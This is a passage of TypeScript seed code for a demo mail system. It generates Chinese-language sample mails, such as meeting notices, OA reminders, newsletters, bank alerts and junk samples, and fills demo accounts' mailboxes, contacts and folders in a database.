    body: ['陈总，下周日程：周一集团例会，周三赴临江分公司调研，周五董事会预备会。'],
    hoursAgo: 12,
  },
];

/** Mails of a series that arrive in every bound mailbox, varied by index. */
function seriesMails(owner: string, count: number, startHours: number): MailSeed[] {
  const mails: MailSeed[] = [];
  const weekly = ['sunhao', 'zhengmin', 'huangyan', 'zhangwei', 'xiaohong'];
  const topics = ['集团例会', '安全生产', '信息化建设', '人才培养', '成本管控', '客户服务'];
  for (let i = 0; i < count; i++) {
    const hoursAgo = startHours + i * 13 + (i % 3) * 2;
    const kind = i % 6;
    if (kind === 0) {
      mails.push({
        from: 'oa',
        to: [owner],
        subject: `【衡舟OA】您有 ${(i % 5) + 1} 条待审批事项`,
        format: 'html',
        body: [`您有 ${(i % 5) + 1} 条待审批事项，请及时登录衡舟OA处理。`],
        hoursAgo,
      });
    } else if (kind === 1) {
      const from = weekly[i % weekly.length];
      mails.push({
        from,
        to: [owner],
        subject: `${topics[i % topics.length]}专题会议通知（第${52 - Math.floor(i / 6)}周）`,
        body: [
          '各位同事：',
          `定于下周二下午14:30在集团三楼会议室召开${topics[i % topics.length]}专题会议，请相关负责人准时参加。`,
          '如不能参加请提前请假。',
        ],
        hoursAgo,
      });
    } else if (kind === 2) {
      mails.push({
        from: 'yunfan',
        to: [owner],
        subject: `云帆软件 | 第${40 + i}期产品更新速递`,
        format: 'html',
        rawHtml:
          '<div style="max-width:600px;margin:auto;font-family:sans-serif">' +
          `<h3 style="color:#1a73e8">云帆协同 第${40 + i}期更新</h3><ul><li>审批流程支持条件分支</li>` +
          '<li>移动端签到支持离线缓存</li></ul>' +
          '<p><a href="https://www.yunfan-soft.com/news">查看详情</a> · <a href="mailto:support@yunfan-soft.com">联系我们</a></p>' +
          '<p style="font-size:12px;color:#999">如不想再收到此类邮件，请<a href="https://www.yunfan-soft.com/unsubscribe">退订</a>。</p></div>',
        body: [`云帆协同 第${40 + i}期更新：审批流程支持条件分支；移动端签到支持离线缓存。`],
        hoursAgo,
      });
    } else if (kind === 3) {
      mails.push({
        from: 'bank',
        to: [owner],
        subject: `对公账户交易提醒（尾号${8000 + i * 7}）`,
        format: 'plain',
        body: [
          `您单位尾号${8000 + i * 7}的账户于${(i % 28) + 1}日发生一笔转账交易，金额 ${(12000 + i * 530).toLocaleString('en-US')}.00 元。`,
          '如有疑问请致电客户经理。',
        ],
        hoursAgo,
      });
    } else if (kind === 4) {
      mails.push({
        from: 'zhoujing',
        to: [owner],
        subject: ['办公用品申领截止提醒', '元旦放假安排', '体检预约通知', '食堂菜单调整', '班车时刻调整'][i % 5],
        body: ['各位同事：', '具体安排详见OA公告栏，如有疑问请联系综合管理部周静，分机 8002。'],
        hoursAgo,
      });
    } else {
      mails.push({
        from: 'xuting',
        to: [owner],
        subject: `培训报名：${['安全生产', '商务礼仪', '办公软件', '项目管理'][i % 4]}专题培训`,
        body: ['各位同事：', '本期培训名额有限，请于本周五前在OA“培训报名”中提交报名，培训计入年度学时。'],
        hoursAgo,
      });
    }
  }
  return mails;
}

function folderMails(owner: string): MailSeed[] {
  return [
    {
      from: 'spam1',
      to: [owner],
      subject: '代开各类正规发票，点数优惠',
      folder: 'Junk',
      format: 'plain',
      body: ['本公司常年代开各类发票，验证后付款，联系QQ：8866****。'],
      hoursAgo: 14,
    },
    {
      from: 'spam2',
      to: [owner],
      subject: '恭喜您获得年终回馈大奖！',
      folder: 'Junk',
      format: 'html',
      body: ['恭喜您被抽中为年终回馈幸运用户，请点击领取。'],
      hoursAgo: 44,
    },
    {
      from: 'spam3',
      to: [owner],
      subject: '在职MBA春季班火热招生',
      folder: 'Junk',
      body: ['免联考、周末上课，名额有限，速来咨询。'],
      hoursAgo: 96,
    },
    {
      from: 'zhoujing',
      to: [owner],
      subject: '11月办公用品领用明细',
      folder: 'Deleted Messages',
      body: ['11月办公用品领用明细已在OA公示。'],
      hoursAgo: 400,
    },
    {
      from: 'yunfan',
      to: [owner],
      subject: '云帆软件 | 第39期产品更新速递',
      folder: 'Deleted Messages',
      format: 'html',
      body: ['云帆协同第39期更新。'],
      hoursAgo: 420,
    },
    {
      from: 'gaoming',
      to: [owner],
      subject: '项目管理制度（2026修订版）',
      folder: PROJECT_FOLDER,
      body: ['项目管理制度修订版已发布，请各项目组遵照执行。'],
      hoursAgo: 300,
      attachments: ['designPdf'],
    },
    {
      from: 'zhengmin',
      to: [owner],
      subject: '2027年度部门预算编制说明',
      folder: PROJECT_FOLDER,
      body: ['预算编制说明及模板见附件，1月5日前提交。'],
      hoursAgo: 340,
      attachments: ['budgetXlsx'],
    },
    {
      from: 'lujian',
      to: [owner],
      subject: '临江工程部技术交流资料',
      folder: PROJECT_FOLDER,
      body: ['上次技术交流会的资料整理好了，供参考。'],
      hoursAgo: 380,
      attachments: ['reviewDocx', 'layoutPng'],
    },
  ];
}

/** The accounts bound in the demo, with the unread mails of their inbox and the series length. */
const BOUND: [username: string, unseen: number, series: number, own: MailSeed[]][] = [
  ['admin', 5, 36, ADMIN_OWN],
  [DEMO, 12, 60, DEMO_OWN],
  ['lisi', 3, 36, LISI_OWN],
  ['chenjianguo', 23, 40, HEADS_OWN],
  ['wangliping', 8, 36, HEADS_OWN],
];

const SIGNATURE: Record<string, string> = {
  admin: '周明远 | 衡舟集团 信息技术部\n分机 8016',
  demo: '许晨 | 澜石分公司 工程技术部\n手机 138-0000-0000',
  lisi: '李四 | 临江分公司 销售部',
  chenjianguo: '陈建国 | 衡舟集团',
  wangliping: '王丽萍 | 衡舟集团 总经理办公室',
};

// ---- writing mailboxes -----------------------------------------------------------------------

const escapeHtml = (text: string) =>
  text.replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c]!);

const formatAddress = (person: Person) => `${person.name} <${person.email}>`;

function messageIdOf(key: string, ms: number): string {
  const stamp = new Date(ms).toISOString().replace(/\D/g, '').slice(0, 14);
  return `<${stamp}.${createHash('sha1').update(key).digest('hex').slice(0, 12)}@${MAIL_DOMAIN}>`;
}

interface Prepared {
  seed: MailSeed;
  ms: number;
  messageId: string;
  from: Person;
  to: Person[];
  cc: Person[];
  text: string | null;
  html: string | null;
}

function bodies(
  seed: MailSeed,
  from: Person,
  quoted: Prepared | undefined,
): { text: string | null; html: string | null } {
  const format = seed.format ?? 'both';
  let text = seed.body.join('\n\n');
  let html =
    seed.rawHtml ??
    `<div style="font-family:sans-serif;font-size:14px;line-height:1.6">${seed.body
      .map((p) => `<p>${escapeHtml(p)}</p>`)
      .join('')}<p style="color:#888">${escapeHtml(from.name)}</p></div>`;
  if (quoted) {
    const header = `发件人: ${formatAddress(quoted.from)}\n发送时间: ${mailDate(quoted.ms).slice(0, 16).replace('T', ' ')}\n主题: ${quoted.seed.subject}`;
    const quotedText = quoted.text ?? quoted.seed.body.join('\n\n');
    text += `\n\n------------------ 原始邮件 ------------------\n${header}\n\n${quotedText}`;
    html += `<div style="border-left:2px solid #ccc;padding-left:8px;color:#666"><p>${escapeHtml(header).replace(/\n/g, '<br>')}</p>${
      quoted.html ?? `<p>${escapeHtml(quotedText)}</p>`
    }</div>`;
  }
  return { text: format === 'html' ? null : text, html: format === 'plain' ? null : html };
}

function prepare(seeds: MailSeed[], resolve: Resolve, now: number): Prepared[] {
  const last = new Map<string, Prepared>();
  return seeds.map((seed, index) => {
    const from = resolve(seed.from);
    const ms = now - Math.round(seed.hoursAgo * 3600_000);
    const quoted = seed.thread ? last.get(seed.thread) : undefined;
    const prepared: Prepared = {
      seed,
      ms,
      messageId: messageIdOf(`${seed.thread ?? 'own'}/${index}/${seed.subject}/${seed.from}`, ms),
      from,
      to: seed.to.map(resolve),
      cc: (seed.cc ?? []).map(resolve),
      ...bodies(seed, from, quoted),
    };
    if (seed.thread) last.set(seed.thread, prepared);
    return prepared;
  });
}

function insertFileRow(db: Db, ownerId: number, key: MailFileKey): number {
  const file = MAIL_FILES[key];
  return Number(
    db
      .prepare(
        `INSERT INTO files (download_key, name, path, size, content_type, owner_user_id, create_time)
         VALUES (?, ?, ?, ?, ?, ?, ?)`,
      )
      .run(
        randomBytes(16).toString('hex'),
        file.name,
        storedPath(key),
        sizeOf(key),
        file.contentType,
        ownerId,
        nowText(),
      ).lastInsertRowid,
  );
}

export interface BoundMailbox {
  email_id: number;
  email: string;
  /** The ids of the mails the tests look for, by their mark. */
  mails: Partial<Record<MailMark, number>>;
}

/**
 * Binds a mailbox to the user and fills it: the threads and mails the role takes part in, the
 * series, the folders' own mails. `role` is the seed account whose mailbox it is; a test account
 * given the demo role plays the demo account's part under its own name and address.
 */
function fillMailbox(
  db: Db,
  userId: number,
  role: string,
  own: MailSeed[],
  seriesCount: number,
  unseen: number,
  now: number,
): BoundMailbox {
  const user = db.prepare('SELECT username FROM users WHERE id = ?').get(userId) as { username: string };
  const self: Person = {
    name: staffOfUser(db, userId)?.name ?? user.username,
    email: `${user.username.toLowerCase()}@${MAIL_DOMAIN}`,
  };
  const resolve: Resolve = (key) => {
    if (key === role) return self;
    const outside = OUTSIDE[key];
    if (outside) return { name: outside[0], email: outside[1] };
    const seedUser = userByUsername(db, key);
    const name = seedUser ? (staffOfUser(db, seedUser.id)?.name ?? key) : key;
    return { name, email: `${key}@${MAIL_DOMAIN}` };
  };
  const accountId = Number(
    db
      .prepare('INSERT INTO mail_accounts (user_id, email, signature, create_time) VALUES (?, ?, ?, ?)')
      .run(userId, self.email, SIGNATURE[role] ?? '', nowText()).lastInsertRowid,
  );
  for (const name of [...STANDARD_FOLDERS, PROJECT_FOLDER]) ensureFolder(db, accountId, name);

  const involved = (seed: MailSeed) => seed.from === role || seed.to.includes(role) || (seed.cc ?? []).includes(role);
  const threads = prepare(THREADS, resolve, now).filter((mail) => involved(mail.seed));
  const others = prepare([...own, ...seriesMails(role, seriesCount, 34), ...folderMails(role)], resolve, now);
  const all = [...threads, ...others].sort((a, b) => a.ms - b.ms);

  const addMail = db.prepare(
    `INSERT INTO mails (account_id, folder_id, uid, message_id, in_reply_to, references_ids, thread_root_id,
       addresser, recipients, cc, bcc, reply_to, subject, date, date_ms, seen, size, text, html, pending_polls)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, NULL, ?, ?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  const addAttachment = db.prepare(
    `INSERT INTO mail_attachments (mail_id, file_id, name, content_type, content_id, size, sort)
     VALUES (?, ?, ?, ?, ?, ?, ?)`,
  );
  const roots = new Map<string, number>();
  const chain = new Map<string, string[]>();
  const marks: Partial<Record<MailMark, number>> = {};
  const inboxIds: { id: number; ms: number }[] = [];
  for (const mail of all) {
    const { seed } = mail;
    const mine = seed.from === role;
    const folderName = seed.folder ?? (mine ? 'Sent Messages' : INBOX);
    const folderId = ensureFolder(db, accountId, folderName);
    const earlier = seed.thread ? (chain.get(seed.thread) ?? []) : [];
    const files: [MailFileKey, string | null][] = [
      ...(seed.inline ?? []).map(([key, cid]): [MailFileKey, string] => [key, cid]),
      ...(seed.attachments ?? []).map((key): [MailFileKey, null] => [key, null]),
    ];
    const size =
      Buffer.byteLength(mail.text ?? '') +
      Buffer.byteLength(mail.html ?? '') +
      files.reduce((sum, [key]) => sum + Math.ceil(sizeOf(key) * 1.37), 600);
    const id = Number(
      addMail.run(
        accountId,
        folderId,
        takeUid(db, folderId),
        mail.messageId,
        earlier.at(-1) ?? null,
        earlier.length > 0 ? earlier.join(' ') : null,
        seed.thread ? (roots.get(seed.thread) ?? null) : null,
        formatAddress(mail.from),
        mail.to.map(formatAddress).join(', '),
        mail.cc.length > 0 ? mail.cc.map(formatAddress).join(', ') : null,
        seed.replyTo ? JSON.stringify(seed.replyTo) : null,
        seed.subject,
        mailDate(mail.ms),
        mail.ms,
        1,
        size,
        mail.text,
        mail.html,
        seed.pendingPolls ?? 0,
      ).lastInsertRowid,
    );
    if (seed.thread) {
      if (!roots.has(seed.thread)) roots.set(seed.thread, id);
      chain.set(seed.thread, [...earlier, mail.messageId]);
    }
    db.prepare('UPDATE mails SET thread_root_id = COALESCE(thread_root_id, id) WHERE id = ?').run(id);
    files.forEach(([key, cid], sort) => {
      const file = MAIL_FILES[key];
      addAttachment.run(id, insertFileRow(db, userId, key), file.name, file.contentType, cid, sizeOf(key), sort);
    });
    if (seed.mark) marks[seed.mark] = id;
    if (folderName === INBOX) inboxIds.push({ id, ms: mail.ms });
  }
  // The newest mails of the inbox are the unread ones.
  const markUnseen = db.prepare('UPDATE mails SET seen = 0 WHERE id = ?');
  for (const { id } of inboxIds.sort((a, b) => b.ms - a.ms).slice(0, unseen)) markUnseen.run(id);
  return { email_id: accountId, email: self.email, mails: marks };
}

/** Gives a test account the demo account's mailbox under its own name; undefined when it has one. */
export function bindDemoMailbox(db: Db, userId: number, now: number): BoundMailbox | undefined {
  if (db.prepare('SELECT 1 FROM mail_accounts WHERE user_id = ?').get(userId)) return undefined;
  const [, unseen, series, own] = BOUND.find(([username]) => username === DEMO)!;
  return db.transaction(() => fillMailbox(db, userId, DEMO, own, series, unseen, now))();
}

/** Outside partners each demo account keeps as external contacts: [outside key, nickname, avatar]. */
const EXTERNAL_CONTACTS: Record<string, [key: string, name: string, avatar?: MailFileKey][]> = {
  demo: [
    ['huaxin', '刘静（华信科技）', 'logoPng'],
    ['audit', '正衡会计师事务所'],
    ['valve', '东方阀门 销售部'],
    ['logistics', '顺远物流'],
  ],
  lisi: [
    ['huaxin', '刘静'],
    ['bank', '衡商银行对公'],
  ],
  admin: [['yunfan', '云帆软件']],
};

/** Gives the demo accounts their external contacts once; an avatar is a picture file of the account's. */
function seedExternalContacts(db: Db): void {
  const add = db.prepare(
    `INSERT INTO mail_external_contacts (user_id, email, name, avatar_file_id, create_time, update_time)
     VALUES (?, ?, ?, ?, ?, ?)`,
  );
  seedOnce(db, CONTACTS_SEEDED_SETTING, () => {
    for (const [username, contacts] of Object.entries(EXTERNAL_CONTACTS)) {
      const user = userByUsername(db, username);
      if (!user) continue;
      for (const [key, name, avatar] of contacts) {
        const fileId = avatar ? insertFileRow(db, user.id, avatar) : null;
        add.run(user.id, OUTSIDE[key][1], name, fileId, nowText(), nowText());
      }
    }
  });
}

/** Binds and fills the demo accounts' mailboxes once, and gives them their external contacts. */
export function seedMail(db: Db, now: number): void {
  seedExternalContacts(db);
  seedOnce(db, MAIL_SEEDED_SETTING, () => {
    for (const [username, unseen, series, own] of BOUND) {
      const user = userByUsername(db, username);
      if (!user || db.prepare('SELECT 1 FROM mail_accounts WHERE user_id = ?').get(user.id)) continue;
      fillMailbox(db, user.id, username, own, series, unseen, now);
    }
  });
}

const FILL_SUBJECTS = [
  '项目周例会纪要',
  '合同审批流转提醒',
  '客户来访接待安排',
  '设备巡检记录',
  '费用报销单据补充',
  '培训通知',
  '采购询价回复',
  '工作联系单',
];

/** Adds `count` generated mails to a folder of the account (made when missing), in one transaction. */
export function fillFolder(db: Db, account: MailAccount, folderName: string, count: number, now: number): number {
  return db.transaction(() => {
    const folderId = ensureFolder(db, account.id, folderName);
    const add = db.prepare(
      `INSERT INTO mails (account_id, folder_id, uid, message_id, addresser, recipients, subject, date, date_ms,
         seen, size, text, html)
       VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, NULL)`,
    );
    const setRoot = db.prepare('UPDATE mails SET thread_root_id = id WHERE id = ?');
    const senders = ['gaoming', 'tangli', 'hanbing', 'zhoujing', 'zhengmin', 'lujian', 'xiaohong', 'panwen'];
    const first = (
      db
        .prepare('UPDATE mail_folders SET next_uid = next_uid + ? WHERE id = ? RETURNING next_uid - ? AS uid')
        .get(count, folderId, count) as { uid: number }
    ).uid;
    for (let i = 0; i < count; i++) {
      const ms = now - i * 600_000;
      const sender = senders[i % senders.length];
      const subject = `${FILL_SUBJECTS[i % FILL_SUBJECTS.length]}（${count - i}）`;
      const text = `您好：\n\n${subject}，详见正文。如有疑问请回复本邮件。\n\n${sender}`;
      const id = Number(
        add.run(
          account.id,
          folderId,
          first + i,
          messageIdOf(`fill/${account.id}/${folderId}/${first + i}`, ms),
          `${sender} <${sender}@${MAIL_DOMAIN}>`,
          account.email,
          subject,
          mailDate(ms),
          ms,
          i % 4 === 0 ? 0 : 1,
          Buffer.byteLength(text) + 600,
          text,
        ).lastInsertRowid,
      );
      setRoot.run(id);
    }
    return count;
  })();
}
